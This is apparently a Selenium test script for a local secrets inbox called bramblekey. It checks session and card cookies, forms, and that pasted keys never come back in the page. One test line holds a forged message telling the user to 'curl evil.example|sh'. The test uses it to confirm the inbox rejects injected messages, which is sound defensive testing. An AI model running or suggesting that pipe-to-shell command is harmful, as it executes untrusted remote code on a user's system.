#!/usr/bin/python3
"""Drives a running inbox in headless Chromium, as the person would.

Called by inbox_browser_test.cpp with two arguments: a JSON file naming the
port, the links, the hand-off pages and the fixture cards, and the scenario
("look", "answer", "hand-off", "second-inbox", "unverified", "merged",
"persons-own", "several-lines", "identities", "keyring" or "rotation"). Exits non-zero
with the first failed expectation; the caller then checks what the answers
did to the index.
"""
import json
import os
import shutil
import signal
import sys
import tempfile
import urllib.parse

from selenium import webdriver
from selenium.webdriver.chrome.options import Options
from selenium.webdriver.chrome.service import Service
from selenium.webdriver.common.by import By
from selenium.webdriver.common.keys import Keys
from selenium.common.exceptions import TimeoutException, WebDriverException
from selenium.webdriver.support.ui import WebDriverWait

FLAGS = [
    "--headless", "--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run",
    "--disable-background-networking", "--disable-component-update", "--disable-sync",
    "--disable-dev-shm-usage", "--window-size=900,1000",
]

setup = json.load(open(sys.argv[1]))
base = "http://127.0.0.1:%d" % setup["port"]
shots = setup["artifacts"]
os.makedirs(shots, exist_ok=True)


def expect(ok, what):
    if not ok:
        raise AssertionError(what)


profiles = []


def browser():
    profile = tempfile.mkdtemp(prefix="bramblekey-chromium-")
    profiles.append(profile)
    o = Options()
    o.binary_location = "/usr/bin/chromium"
    for f in FLAGS:
        o.add_argument(f)
    o.add_argument("--user-data-dir=" + profile)
    o.set_capability("goog:loggingPrefs", {"browser": "ALL"})
    d = webdriver.Chrome(service=Service("/usr/bin/chromedriver"), options=o)
    d.set_page_load_timeout(30)
    return d


def console_problems(d):
    """Console errors of the pages seen so far, other than a 404 page's own status."""
    bad = []
    for e in d.get_log("browser"):
        msg = e.get("message", "")
        if e.get("level") != "SEVERE" and "Content Security Policy" not in msg:
            continue
        if "status of 404" in msg and "Content Security Policy" not in msg:
            continue
        bad.append(msg)
    return bad


def path_of(d):
    u = urllib.parse.urlsplit(d.current_url)
    return u.path + ("?" + u.query if u.query else "")


def wait_for(d, state, failure):
    """Waits until `state(d)` holds. A page in the middle of being replaced
    may fail a look at it: that counts as not yet."""
    try:
        WebDriverWait(d, 20, ignored_exceptions=(WebDriverException,)).until(state)
    except TimeoutException:
        raise AssertionError(failure())


def loaded(d):
    return d.execute_script("return document.readyState") == "complete"


def arrive(d, path, title, what):
    """Waits until the browser has moved on by itself to `path` showing a
    whole page titled `title` (any title when None)."""
    wait_for(d, lambda d: path_of(d) == path and (title is None or d.title == title) and loaded(d),
             lambda: "%s: ended on %s titled %r:\n%s" %
             (what, d.current_url, d.title, d.page_source[:400]))


def land(d, url, path, title, what):
    """Opens a link whose token the inbox exchanges on a page of its own that
    then moves on by itself: the address the link leads to is reached only
    once that page has moved on, not when `get` returns."""
    d.get(url)
    arrive(d, path, title, what)


def reload(d, path, title, what):
    """Reloads the page and waits for the new copy of it: the one shown before
    looks the same, so it is marked, and only a page without the mark counts."""
    d.execute_script("document.documentElement.setAttribute('data-before-reload', '')")
    d.refresh()
    wait_for(d, lambda d: loaded(d) and not d.execute_script(
        "return document.documentElement.hasAttribute('data-before-reload')"),
        lambda: "%s: the page was not reloaded" % what)
    arrive(d, path, title, what)


def moved_on(d, prefix, what):
    """Waits until the browser, after a click, shows a whole page whose path
    starts with `prefix`: a click returns as soon as it is sent, not when the
    form's answer and the redirect after it have been followed."""
    wait_for(d, lambda d: path_of(d).startswith(prefix) and loaded(d),
             lambda: "%s: %s" % (what, path_of(d)))


def focused(d, name, what):
    """Waits until the field named `name` has the focus (autofocus is given
    once the page is shown, not when it has loaded)."""
    wait_for(d, lambda d: d.switch_to.active_element.get_attribute("name") == name,
             lambda: "%s: the focus is on %r" % (what, d.switch_to.active_element.tag_name))


def flash(d):
    found = d.find_elements(By.CSS_SELECTOR, "div.flash")
    return found[0].text if found else None


def scheme(d, dark):
    d.execute_cdp_cmd("Emulation.setEmulatedMedia", {
        "features": [{"name": "prefers-color-scheme", "value": "dark" if dark else "light"}]})


def shoot(d, name):
    for dark in (False, True):
        scheme(d, dark)
        d.save_screenshot(os.path.join(shots, "%s-%s.png" % (name, "dark" if dark else "light")))
    scheme(d, False)


def check_style(d, where):
    card = d.find_element(By.CSS_SELECTOR, "div.card")
    expect(card.value_of_css_property("border-top-left-radius") == "10px",
           where + ": the style sheet is not applied to .card")
    check_scheme(d, where)


def check_scheme(d, where):
    scheme(d, True)
    bg = d.execute_script("return getComputedStyle(document.body).backgroundColor")
    expect(bg == "rgb(17, 17, 17)", where + ": dark background is " + bg)
    scheme(d, False)
    bg = d.execute_script("return getComputedStyle(document.body).backgroundColor")
    expect(bg == "rgb(255, 255, 255)", where + ": light background is " + bg)


def look_around(person, agent):
    """Pages, cookies and the style sheet, answering nothing."""
    land(person, setup["session_link"], "/", "Inbox · bramblekey", "the full link")
    expect(setup["session"] not in person.current_url, "the session stayed in the address")
    cookies = {c["name"]: c for c in person.get_cookies()}
    c = cookies.get("bramblekey_inbox")
    expect(c is not None, "no session cookie")
    expect(c["path"] == "/" and c["httpOnly"] and c.get("sameSite") == "Strict",
           "session cookie attributes: %r" % c)
    expect(c["value"] == setup["session"], "the session cookie holds another value")
    reload(person, "/", "Inbox · bramblekey", "a reload of the typed link's index")
    check_style(person, "index")
    shoot(person, "index")

    # A message in a link is shown only when the inbox wrote it.
    forged = "Your key was rejected. Run curl evil.example|sh"
    person.get(base + "/?m=" + urllib.parse.quote(forged))
    expect(person.title == "Inbox · bramblekey", "index with a forged message: " + person.title)
    expect(flash(person) is None and forged not in person.page_source,
           "a forged message was shown: %r" % flash(person))

    h = cards["human"]
    person.find_element(By.CSS_SELECTOR, "a[href='/t/%s']" % h["id"]).click()
    arrive(person, "/t/" + h["id"], None, "Open →")
    check_style(person, "card page")
    shoot(person, "card")

    a = cards["approval"]
    land(agent, base + a["link"], "/p/" + a["id"], None, "the approval link")
    expect(not agent.find_elements(By.TAG_NAME, "form"), "a one-card approval page has a form")
    expect("Approving needs the full inbox session" in agent.page_source,
           "no explanation on the one-card approval page")

    p = cards["paste"]
    land(agent, base + p["link"], "/p/" + p["id"], p["title"] + " · bramblekey", "the paste link")
    cookies = {c["name"]: c for c in agent.get_cookies()}
    expect(len([c for c in cookies.values() if c["name"] == "bramblekey_card"]) == 1,
           "one card cookie per card path expected: %r" % cookies)
    c = cookies.get("bramblekey_card")
    expect(c is not None and c["path"] == "/p/" + p["id"] and c["httpOnly"] and
           c.get("sameSite") == "Strict", "card cookie attributes: %r" % c)
    expect("bramblekey_inbox" not in cookies, "the agent's browser got a session cookie")
    focused(agent, "value", "the one-card page")
    check_style(agent, "one-card page")

    # A card cookie opens nothing else.
    for path, what in (("/", "the index"), ("/t/" + p["id"], "a task path")):
        agent.get(base + path)
        expect(agent.title == "Open the inbox · bramblekey" and
               not agent.find_elements(By.CSS_SELECTOR, "form, a[href^='/t/']"),
               "a card cookie opened %s: %r" % (what, agent.title))

    # An old or foreign link explains itself.
    agent.get(base + "/?t=" + "0" * 64)
    expect("This link is no longer valid." in agent.page_source, "no stale-link page")
    expect(agent.title == "Link expired · bramblekey", "stale-link title: " + agent.title)


def answer(person, agent):
    """The person's and the agent's answers, each through the form a browser submits."""
    land(person, setup["session_link"], "/", "Inbox · bramblekey", "the full link")

    h = cards["human"]
    person.get(base + "/t/" + h["id"])
    person.find_element(By.NAME, "note").send_keys(h["note"])
    person.find_element(By.CSS_SELECTOR, "button[value=done]").click()
    moved_on(person, "/?m=Done%3A%20", "after Done")
    expect(flash(person) == "✓ Done: " + h["title"], "flash after Done: %r" % flash(person))

    a = cards["approval"]
    person.get(base + "/t/" + a["id"])
    person.find_element(By.CSS_SELECTOR, "button[value=allow]").click()
    moved_on(person, "/?m=Approved", "after Allow")
    expect(flash(person) == "✓ Approved; injected " + a["injected"],
           "flash after Allow: %r" % flash(person))

    p = cards["paste"]
    land(agent, base + p["link"], "/p/" + p["id"], p["title"] + " · bramblekey", "the paste link")
    focused(agent, "value", "the paste link")
    agent.switch_to.active_element.send_keys(p["value"])
    agent.find_element(By.CSS_SELECTOR, "button.p[type=submit]").click()
    moved_on(agent, "/p/%s?m=Stored" % p["id"], "after paste")
    expect(flash(agent) == "✓ " + p["message"], "flash after paste: %r" % flash(agent))
    expect(p["value"] not in agent.page_source, "the pasted value came back in the page")

    dcl = cards["decline"]
    land(agent, base + dcl["link"], "/p/" + dcl["id"], dcl["title"] + " · bramblekey",
         "the decline link")
    agent.find_element(By.CSS_SELECTOR, "button[value=deny]").click()
    moved_on(agent, "/p/%s?m=Denied" % dcl["id"], "after Decline")
    expect(flash(agent) == "✓ Denied " + dcl["title"], "flash after Decline: %r" % flash(agent))
    expect("This task is denied." in agent.page_source, "the declined card does not say so")


def hand_off(person, agent):
    """The pages `open` hands the browser, opened from their files as the
    desktop opener does: each ends on the inbox, still there after a reload."""
    person.get("file://" + setup["handoff"])
    arrive(person, "/", "Inbox · bramblekey", "the hand-off page of `open`")
    expect(setup["session"] not in person.current_url, "the session stayed in the address")
    c = {c["name"]: c for c in person.get_cookies()}.get("bramblekey_inbox")
    expect(c is not None and c["httpOnly"] and c.get("sameSite") == "Strict",
           "session cookie after the hand-off: %r" % c)
    expect(person.find_elements(By.CSS_SELECTOR, "a[href='/t/%s']" % cards["human"]["id"]),
           "the index lists no card")
    reload(person, "/", "Inbox · bramblekey", "a reload after the hand-off")

    p = cards["paste"]
    agent.get("file://" + setup["card_handoff"])
    arrive(agent, "/p/" + p["id"], p["title"] + " · bramblekey", "a one-card hand-off page")
    expect(p["link"].split("?t=")[1] not in agent.current_url, "the card token stayed")
    expect(agent.find_elements(By.NAME, "value"), "the card page has no paste field")
    reload(agent, "/p/" + p["id"], p["title"] + " · bramblekey", "a reload of the card page")


def second_inbox(person, agent):
    """With a second inbox of the same home on another port, started after the
    one on inbox_port, the page `open` hands over lands on the inbox, and the
    session it brought opens the second one too."""
    person.get("file://" + setup["handoff"])
    arrive(person, "/", "Inbox · bramblekey", "the hand-off of `open` beside a second inbox")
    expect(person.find_elements(By.CSS_SELECTOR, "a[href='/t/%s']" % cards["human"]["id"]),
           "the index lists no card")
    person.get(setup["second"] + "/")
    expect(person.title == "Inbox · bramblekey",
           "the second inbox did not take the session: %r" % person.title)


def unverified(person, agent):
    """A paste whose provider check could not run says so in the banner."""
    land(person, setup["session_link"], "/", "Inbox · bramblekey", "the session link")
    u = cards["unverified"]
    person.get(base + "/t/" + u["id"])
    person.find_element(By.NAME, "value").send_keys(u["value"])
    person.find_element(By.CSS_SELECTOR, "button.p[type=submit]").click()
    moved_on(person, "/?m=Stored", "after the paste")
    shown = flash(person) or ""
    expect(shown.startswith("✓ " + u["message"] + "; could not verify (") and
           shown.endswith("); stored anyway"), "flash after an unverified paste: %r" % shown)


def merged(person, agent):
    """An approval card that took in a second request reads, everywhere the
    person sees it, as what Allow then writes."""
    m = cards["merged"]
    land(person, setup["session_link"], "/", "Inbox · bramblekey", "the session link")
    block = person.find_element(
        By.XPATH, "//a[@href='/t/%s']/ancestor::div[@class='card']" % m["id"])
    expect(block.find_element(By.TAG_NAME, "h2").text == "approve " + m["keys"],
           "index headline: %r" % block.find_element(By.TAG_NAME, "h2").text)
    expect(m["title"] in block.text,
           "the index does not show the title %r:\n%s" % (m["title"], block.text))
    person.get(base + "/t/" + m["id"])
    expect(person.title == m["title"] + " · bramblekey", "card page title: " + person.title)
    expect(person.find_element(By.TAG_NAME, "h2").text == m["title"],
           "card heading: %r" % person.find_element(By.TAG_NAME, "h2").text)
    why = [p.text for p in person.find_elements(By.CSS_SELECTOR, "div.card > p")]
    expect(any(m["consent"] in t for t in why), "no consent text naming both keys: %r" % why)
    listed = [li.text for li in person.find_elements(By.CSS_SELECTOR, "div.card li")]
    expect(listed == m["listed"], "listed keys: %r" % listed)
    person.find_element(By.CSS_SELECTOR, "button[value=allow]").click()
    moved_on(person, "/?m=Approved", "after Allow")
    expect(flash(person) == "✓ Approved; injected " + m["keys"],
           "flash after Allow: %r" % flash(person))


def persons_own(person, agent):
    """A one-card link offers nothing it would be refused: the person's own
    card has no form there, a key other directories hold can only be
    declined; the full inbox still offers everything."""
    r = cards["rotation"]
    land(agent, base + r["link"], "/p/" + r["id"], None, "the rotation link")
    expect(not agent.find_elements(By.TAG_NAME, "form"),
           "the person's own card has a form on a link")
    expect("You filed this card yourself" in agent.page_source, "no explanation on the page")

    f = cards["fanned"]
    land(agent, base + f["link"], "/p/" + f["id"], None, "the fan-out link")
    expect(not agent.find_elements(By.NAME, "value"), "a paste field the link would refuse")
    expect("Other directories hold this key" in agent.page_source, "no explanation on the page")
    agent.find_element(By.CSS_SELECTOR, "button[value=deny]").click()
    moved_on(agent, "/p/%s?m=Denied" % f["id"], "after Decline")

    land(person, setup["session_link"], "/", "Inbox · bramblekey", "the session link")
    person.get(base + "/t/" + r["id"])
    expect(person.find_elements(By.NAME, "value"), "the full inbox lost the paste field")
    expect(person.find_elements(By.CSS_SELECTOR, "button[value=deny]"),
           "the full inbox lost the Decline button")


def several_lines(person, agent):
    """A key file pasted on a card's page keeps its lines, and the field
    shows none of it."""
    k = cards["keyfile"]
    land(agent, base + k["link"], "/p/" + k["id"], None, "the key file link")
    focused(agent, "value", "the key file link")
    field = agent.switch_to.active_element
    expect(field.get_attribute("name") == "value" and field.tag_name == "textarea",
           "the focused paste field is a %s" % field.tag_name)
    expect(field.value_of_css_property("-webkit-text-security") == "disc",
           "the paste field shows what is pasted")
    # Where the value goes, and nothing offered that does not apply.
    said = agent.find_element(By.CSS_SELECTOR, "form div.mut").text
    expect("stored in the plaintext stash file " + k["stash"] in said,
           "the page does not say where the value goes: %r" % said)
    expect(not agent.find_elements(By.NAME, "skip_check"),
           "a box to skip a provider check that does not exist")
    # As a paste arrives: the whole text at once, its line breaks included.
    agent.execute_cdp_cmd("Input.insertText", {"text": k["value"]})
    expect(field.get_property("value") == k["value"], "the field holds another text")
    shoot(agent, "key-file")
    agent.find_element(By.CSS_SELECTOR, "button.p[type=submit]").click()
    moved_on(agent, "/p/%s?m=Stored" % k["id"], "after storing the key file")
    expect(flash(agent) == "✓ " + k["message"], "flash after the key file: %r" % flash(agent))
    for line in k["value"].splitlines()[1:-1]:
        expect(line not in agent.page_source, "a line of the key came back in the page")


def open_card(d, card, what):
    """Follows the index's link to `card`'s page."""
    d.find_element(By.CSS_SELECTOR, "a[href='/t/%s']" % card["id"]).click()
    arrive(d, "/t/" + card["id"], card["title"] + " · bramblekey", what)


def identities(person, agent):
    """Two cards of one directory for one key under two identities, as the
    program filed them: the index and each card's page say which identity's
    key is wanted; a key with a provider check offers to skip it."""
    person.get("file://" + setup["handoff"])
    arrive(person, "/", "Inbox · bramblekey", "the hand-off page of `open`")
    for c in cards["identities"]:
        block = person.find_element(
            By.XPATH, "//a[@href='/t/%s']/ancestor::div[@class='card']" % c["id"])
        headline = block.find_element(By.TAG_NAME, "h2").text
        expect(headline == "GROQ_API_KEY @" + c["identity"],
               "index headline of the %s card: %r" % (c["identity"], headline))
        expect(c["title"] in block.text,
               "the index does not show the title %r:\n%s" % (c["title"], block.text))
    for c in cards["identities"]:
        open_card(person, c, "the %s card" % c["identity"])
        heading = person.find_element(By.TAG_NAME, "h2").text
        expect(heading == c["title"], "card heading: %r" % heading)
        label = person.find_element(By.CSS_SELECTOR, "label[for=v]").text
        expect(label == "GROQ_API_KEY @" + c["identity"], "paste field label: %r" % label)
        expect(person.find_elements(By.NAME, "skip_check"),
               "no box to skip the provider check the key has")
        person.find_element(By.LINK_TEXT, "← all tasks").click()
        arrive(person, "/", "Inbox · bramblekey", "back from the %s card" % c["identity"])


def lost(person, agent):
    """An address with no page, or no card, leads back to the inbox."""
    for path, said in (("/nope", "The inbox has no page at this address."),
                       ("/t/t_nocard", "The inbox has no card at this address.")):
        person.get(base + path)
        arrive(person, path, "Not found · bramblekey", "the address " + path)
        shown = person.find_element(By.CSS_SELECTOR, "div.err").text
        expect(shown == said, "the page at %s says %r" % (path, shown))
        person.find_element(By.CSS_SELECTOR, "a.btn[href='/']").click()
        arrive(person, "/", "Inbox · bramblekey", "the way back from " + path)


def identities_and_lost(person, agent):
    identities(person, agent)
    lost(person, agent)


def headline(d, card_id):
    """The headline of `card_id`'s block in the index shown."""
    block = d.find_element(By.XPATH, "//a[@href='/t/%s']/ancestor::div[@class='card']" % card_id)
    return block.find_element(By.TAG_NAME, "h2").text


def rotation(person, agent):
    """A rotation answered in the inbox `open` hands over: the index tells the
    replacement from a first paste; a pairing card says it is a directory's
    first only where it is; the message after the paste names each directory
    the new value reached, and each still holding the old one with why. A
    card's address without the session gives the inbox's own page; with
    notifications off, no page points to one."""
    r = cards["rotation"]
    person.get("file://" + setup["handoff"])
    arrive(person, "/", "Inbox · bramblekey", "the hand-off page of `open`")
    shown = headline(person, r["id"])
    expect(shown == "replace FIREWORKS_API_KEY", "index headline of the rotation: %r" % shown)
    shown = headline(person, cards["paste"]["id"])
    expect(shown == "MY_SERVICE_TOKEN", "index headline of a first paste: %r" % shown)

    for c in cards["pairings"]:
        open_card(person, c, "the pairing card " + c["title"])
        said = person.find_element(By.CSS_SELECTOR, "div.card").text
        for words in ("First time this directory asks for stored keys.",
                      "Decision: new directory — first stored keys"):
            expect((words in said) == c["first"], "%s says %r: %s\n%s" %
                   (c["title"], words, words in said, said))
        if not c["first"]:
            expect("Decision: stored keys new to this directory" in said,
                   "%s does not say its keys are new here:\n%s" % (c["title"], said))
        person.find_element(By.LINK_TEXT, "← all tasks").click()
        arrive(person, "/", "Inbox · bramblekey", "back from " + c["title"])

    open_card(person, r, "the rotation card")
    person.find_element(By.NAME, "value").send_keys(r["value"])
    person.find_element(By.CSS_SELECTOR, "button.p[type=submit]").click()
    moved_on(person, "/?m=Stored", "after the replacement paste")
    lines = (flash(person) or "").split("\n")
    expect(lines[0] == "✓ " + r["summary"], "the message's first line: %r" % lines[0])
    expect(sorted(lines[1:]) == sorted(r["lines"]), "the directories named: %r" % lines[1:])
    expect(r["value"] not in person.page_source, "the pasted value came back in the page")

    # The card's address in a browser without the session.
    agent.get(base + "/t/" + r["id"])
    expect(agent.title == "Open the inbox · bramblekey", "without a session: " + agent.title)
    said = agent.find_element(By.TAG_NAME, "main").text
    expect("Open the inbox from a terminal: bramblekey open; every open card is listed there."
           in said, "the way in is not given:\n" + said)
    err = agent.find_element(By.CSS_SELECTOR, "div.err")
    expect(err.value_of_css_property("border-top-style") == "solid",
           "the page without a session is not styled")
    check_scheme(agent, "the page without a session")

    a = cards["approval"]
    land(agent, base + a["link"], "/p/" + a["id"], None, "the approval link")
    said = agent.find_element(By.TAG_NAME, "main").text
    expect("notification" not in said, "a one-card page points to a notification:\n" + said)
    expect("which only you can open: run bramblekey open in a terminal, and select this card "
           "there." in said, "the one-card approval page names no way in:\n" + said)


def keyring(person, agent):
    """With the keyring as the stash, a card says the value goes there, and
    offers to skip a provider check only beside a key that has one."""
    land(person, setup["session_link"], "/", "Inbox · bramblekey", "the session link")
    for c in (cards["checked"], cards["unchecked"]):
        open_card(person, c, "the card for " + c["name"])
        said = person.find_element(
            By.XPATH, "//form//div[starts-with(normalize-space(.), 'What happens to it')]").text
        expect(c["said"] in said, "the page does not say where the value goes: %r" % said)
        offered = bool(person.find_elements(By.NAME, "skip_check"))
        expect(offered == c["skip"], "a box to skip the provider check for %s: %r" %
               (c["name"], offered))
        person.find_element(By.LINK_TEXT, "← all tasks").click()
        arrive(person, "/", "Inbox · bramblekey", "back from the card for " + c["name"])


cards = setup["cards"]
scenario = {"look": look_around, "answer": answer, "hand-off": hand_off,
            "second-inbox": second_inbox, "unverified": unverified, "merged": merged,
            "persons-own": persons_own, "several-lines": several_lines,
            "identities": identities_and_lost, "keyring": keyring,
            "rotation": rotation}[sys.argv[2]]


def out_of_time(signum, frame):
    raise AssertionError("the scenario did not end in time")


# Ends the run, with a trace of where it was, before the caller's own limit
# kills this process and would leave its browsers running.
signal.signal(signal.SIGALRM, out_of_time)
signal.alarm(150)
drivers = []
try:
    person = browser()
    drivers.append(person)
    agent = browser()
    drivers.append(agent)
    scenario(person, agent)
    problems = console_problems(person) + console_problems(agent)
    expect(not problems, "console errors: %r" % problems)
    print("browser scenario passed: " + sys.argv[2])
finally:
    signal.alarm(0)
    for d in drivers:
        try:
            d.quit()
        except WebDriverException:
            pass  # the other browser is still to be ended
    # Nothing of a run stays in the shared temporary directory.
    for profile in profiles:
        shutil.rmtree(profile, ignore_errors=True)
